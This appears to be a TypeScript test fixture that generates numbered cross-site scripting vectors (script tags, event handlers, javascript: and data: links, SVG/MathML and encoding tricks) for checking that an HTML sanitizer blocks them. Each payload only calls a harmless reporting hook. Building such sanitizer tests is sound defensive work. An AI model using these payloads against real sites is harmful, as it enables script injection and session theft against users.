/**
 * Script-injection vectors for tests of hostile content: script elements, event-handler
 * attributes, javascript: and data: links, SVG and MathML tricks, broken markup, encoded forms.
 * Each vector calls `top.__xss(n)` (or `alert`) when it runs, so a page-wide trap can tell which
 * one got through.
 */

/** `$X` stands for the call that reports the vector. */
const TEMPLATES: readonly string[] = [
  '<script>$X</script>',
  '<script src="data:text/javascript,$X"></script>',
  '<script>/*</script><script>*/$X</script>',
  '<img src=x onerror=$X>',
  '<img src="x" onerror="$X">',
  "<img src='x' onerror='$X'>",
  '<img src=`x` onerror=$X>',
  '<img/src/onerror=$X>',
  '<img src=x:x onerror=$X//',
  '<img srcset=x onerror=$X>',
  '<picture><source srcset=x><img src=x onerror=$X></picture>',
  '<svg onload=$X>',
  '<svg/onload=$X>',
  '<svg><script>$X</script></svg>',
  '<svg><animate onbegin=$X attributeName=x dur=1s>',
  '<svg><set onbegin=$X attributeName=x to=1>',
  '<svg><a xlink:href="javascript:$X"><text x=20 y=20>tap</text></a></svg>',
  "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='$X'/></svg>#x\"/></svg>",
  '<svg><foreignObject><img src=x onerror=$X></foreignObject></svg>',
  '<svg><style><img src=x onerror=$X></style></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=$X>',
  '<math><mi xlink:href="javascript:$X">tap</mi></math>',
  '<math href="javascript:$X">tap</math>',
  '<math><maction actiontype="statusline#" xlink:href="javascript:$X">tap</maction></math>',
  '<a href="javascript:$X">tap</a>',
  '<a href="JaVaScRiPt:$X">tap</a>',
  '<a href=" javascript:$X">tap</a>',
  '<a href="java&#x09;script:$X">tap</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;$X">tap</a>',
  '<a href="&#x6A;avascript&#x3A;$X">tap</a>',
  '<a href="javascript&colon;$X">tap</a>',
  '<a href="data:text/html,<script>$X</script>">tap</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD50b3AuX194c3MoMCk8L3NjcmlwdD4=">tap</a>',
  '<a onclick=$X>tap</a>',
  '<a href="#" onmouseover=$X>tap</a>',
  '<iframe src="javascript:$X"></iframe>',
  '<iframe srcdoc="<script>$X</script>"></iframe>',
  '<iframe src="data:text/html,<script>$X</script>"></iframe>',
  '<object data="javascript:$X"></object>',
  '<object type="text/html" data="data:text/html,<script>$X</script>"></object>',
  '<embed src="javascript:$X">',
  '<body onload=$X>',
  '<body/onpageshow=$X>',
  '<details open ontoggle=$X>',
  '<input autofocus onfocus=$X>',
  '<select autofocus onfocus=$X></select>',
  '<textarea autofocus onfocus=$X></textarea>',
  '<div contenteditable autofocus onfocus=$X>x</div>',
  '<div tabindex=1 autofocus onfocusin=$X>x</div>',
  '<video><source onerror=$X></video>',
  '<audio src=x onerror=$X>',
  '<video poster=javascript:$X></video>',
  '<marquee onstart=$X>x</marquee>',
  '<style onload=$X></style>',
  '<link rel=stylesheet href="javascript:$X">',
  '<link rel=import href="data:text/html,<script>$X</script>">',
  '<meta http-equiv="refresh" content="0;url=javascript:$X">',
  '<base href="javascript:$X//">',
  '<form action="javascript:$X"><input type=submit></form>',
  '<form><button formaction="javascript:$X">go</button></form>',
  '<isindex action=javascript:$X type=image>',
  '<table background="javascript:$X"><tr><td>x</td></tr></table>',
  '<div style="background:url(javascript:$X)">x</div>',
  '<div style="width:expression($X)">x</div>',
  '<style>@import "javascript:$X";</style>',
  '<template><img src=x onerror=$X></template>',
  '<xmp><img src=x onerror=$X></xmp>',
  '<noscript><p title="</noscript><img src=x onerror=$X>">',
  '<!--<img src="--><img src=x onerror=$X//">',
  '<img """><script>$X</script>">',
  '<scr<script>ipt>$X</scr</script>ipt>',
  '<<script>$X//<</script>',
  '<<img src=x onerror=$X>>',
  '"><script>$X</script>',
  "'><img src=x onerror=$X>",
  '" onmouseover="$X" x="',
  "' onfocus='$X' autofocus '",
  '</textarea><script>$X</script>',
  '</title><script>$X</script>',
  '</style><script>$X</script>',
  '</script><script>$X</script>',
  '<p id="</p><img src=x onerror=$X>">',
  '<img src=x onerror=$X',
  '<div><img src=x onerror=$X></div',
  '<svg><![CDATA[><img src=x onerror=$X>]]></svg>',
  '<x onclick=$X>tap</x>',
  '<custom-element onmouseenter=$X>x</custom-element>',
  '<img src=x id=1 name=2 onerror=$X>',
  '<img src=x onerror=top["__x"+"ss"](0)>',
  '<img src=x onerror=eval(atob("dG9wLl9feHNzKDAp"))>',
  '<img src=x onerror="&#116;&#111;&#112;.__xss(0)">',
  '<img src=x onerror=\\u0074op.__xss(0)>',
  '<svg onload=alert(1)>',
  '<img src=x onerror=alert(document.domain)>',
  '<script>alert(1)</script>',
  'javascript:$X',
  'JAVASCRIPT:$X',
  'data:text/html,<script>$X</script>',
  '{{constructor.constructor("$X")()}}',
  '${$X}',
  '&lt;script&gt;$X&lt;/script&gt;',
  '&#60;script&#62;$X&#60;/script&#62;',
  '%3Cscript%3E$X%3C%2Fscript%3E',
  '\\u003cscript\\u003e$X\\u003c/script\\u003e',
  '\u003cimg src=x onerror=$X\u003e',
  '<img src=x onerror=$X>\u2028<b>line</b>\u2029',
  '<b onmouseover=$X>bold</b>',
  '<i style="color:red" onclick=$X>italic</i>',
  '<p><br onload=$X><u>under</u></p>',
];

/** Changes that make one template into a few: case, a breakout before it, an encoded space. */
const VARIANTS: readonly ((template: string) => string)[] = [
  (t) => t,
  (t) =>
    t
      .replace(/<([a-z]+)/g, (_m, tag: string) => `<${tag.toUpperCase()}`)
      .replace(/ on([a-z]+)=/g, (_m, ev: string) => ` ON${ev.toUpperCase()}=`),
  (t) => `x"'></a></b></div>${t}`,
];

export interface ScriptVector {
  /** Number reported by the vector's call. */
  readonly n: number;
  readonly text: string;
}

/** Every vector once, numbered from 1; the templates that call `alert` report through it. */
export function scriptVectors(): ScriptVector[] {
  const seen = new Set<string>();
  const vectors: ScriptVector[] = [];
  for (const variant of VARIANTS) {
    for (const template of TEMPLATES) {
      const n = vectors.length + 1;
      const text = variant(template).replaceAll('$X', `top.__xss(${n})`);
      if (seen.has(text)) continue;
      seen.add(text);
      vectors.push({ n, text });
    }
  }
  return vectors;
}
